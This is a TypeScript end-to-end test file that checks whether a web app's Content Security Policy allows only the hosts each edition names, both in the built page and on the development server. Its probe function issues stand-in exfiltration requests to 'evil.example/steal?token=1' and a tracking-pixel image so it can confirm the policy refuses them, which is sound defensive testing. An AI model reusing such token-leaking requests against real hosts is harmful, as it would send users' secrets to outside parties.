import { afterAll, beforeAll, expect, test } from 'vitest';
import { openPhone, type PhoneSession } from './browser';
import { startDevServer, type ViteServer } from './viteServer';
import { phonePerTest } from './testPhone';

const SERVER = 'https://sbbafi.sandbox.test';

let s: PhoneSession | undefined;
const shot = phonePerTest(() => s, 'content-policy');

/** `npm start`: the development server of the sandbox edition, on a port of its own. */
let devServer: ViteServer | undefined;
let devURL = '';
beforeAll(async () => {
  devServer = await startDevServer();
  devURL = devServer.url;
});
afterAll(() => devServer?.stop());

/** The app's page opened, its first route on screen, and the lines the policy wrote on the way. */
async function openApp(url: string) {
  s = await openPhone(url);
  await s.page.waitForSelector('[data-first-route]');
  // The login page with the first-run notice: the app has started, its requests answered by the sandbox.
  await s.page.getByRole('dialog', { name: '用户须知' }).waitFor();
  const policy = (await s.page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '';
  return { policy, violations: s.console.filter((l) => /Content Security Policy/i.test(l)) };
}

/** The policy's directives by name; the hashes of inline scripts set apart. */
function directives(policy: string): Record<string, string[]> {
  const out: Record<string, string[]> = {};
  for (const d of policy.split(';')) {
    const [name = '', ...values] = d.trim().split(/\s+/);
    if (name !== '') out[name] = values.filter((v) => !v.startsWith("'sha256-"));
  }
  return out;
}

/** What the page may reach: a host no edition names (a request, a picture), and the edition's server. */
function probe(session: PhoneSession): Promise<{ refused: string[]; server: number | string }> {
  return session.page.evaluate(`(async () => {
    const refused = [];
    document.addEventListener('securitypolicyviolation', (e) => refused.push(e.violatedDirective + ' ' + e.blockedURI));
    await fetch('https://evil.example/steal?token=1').catch(() => null);
    const picture = new Image();
    await new Promise((done) => { picture.onload = done; picture.onerror = done; picture.src = 'https://evil.example/pixel.png'; });
    const server = await fetch('${SERVER}/api/files/sample.png').then((r) => r.status, () => 'failed');
    await new Promise((done) => setTimeout(done, 0));
    return { refused, server };
  })()`);
}

test('the built page names the hosts of its editions: a host no edition names is neither reached nor shown', async () => {
  const { policy, violations } = await openApp('');
  const d = directives(policy);
  expect(d['connect-src']).not.toContain('https:');
  expect(d['img-src']).not.toContain('https:');
  expect(d['connect-src']).toEqual(expect.arrayContaining([SERVER, 'https://face.sandbox.test', 'https://esign.sandbox.qd']));
  expect(d['img-src']).toEqual(expect.arrayContaining([SERVER]));
  // The sandbox build has no web map key: it draws its own map, and no map host is named.
  expect(policy).not.toMatch(/amap|autonavi/);
  expect(violations).toEqual([]);
  expect(await probe(s!)).toEqual({
    refused: ['connect-src https://evil.example/steal?token=1', 'img-src https://evil.example/pixel.png'],
    server: 200,
  });
});

test('`npm start` serves the page under the same policy, its own inline start-up script allowed by its hash', async () => {
  const built = (await openApp('')).policy;
  await s!.close();
  s = undefined;
  const { policy, violations } = await openApp(devURL);
  await shot('dev-server');
  expect(directives(policy)).toEqual(directives(built));
  expect(policy).toMatch(/script-src [^;]*'sha256-/);
  expect(violations).toEqual([]);
  expect((await probe(s!)).refused).toEqual(['connect-src https://evil.example/steal?token=1', 'img-src https://evil.example/pixel.png']);
});
